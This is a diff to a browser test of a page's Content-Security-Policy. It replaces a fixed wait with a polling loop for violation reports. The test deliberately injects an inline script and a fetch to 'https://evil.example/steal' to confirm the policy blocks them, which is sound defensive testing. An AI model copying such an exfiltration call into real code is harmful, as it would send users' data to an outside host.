@@ -490,7 +490,9 @@ test.describe("the page's Content-Security-Policy", () => {
       inline.textContent = 'window.__inline = 1'
       document.body.appendChild(inline)
       await fetch('https://evil.example/steal').catch(() => undefined)
-      await new Promise((r) => setTimeout(r, 300))
+      // Reports come as tasks of their own, later on a busy machine: wait for all five, or give up.
+      for (let waited = 0; new Set(seen).size < 5 && waited < 3000; waited += 50)
+        await new Promise((r) => setTimeout(r, 50))
       return { seen: [...new Set(seen)].sort(), inline: (window as unknown as { __inline?: number }).__inline }
     })
     expect(refused.inline).toBeUndefined()
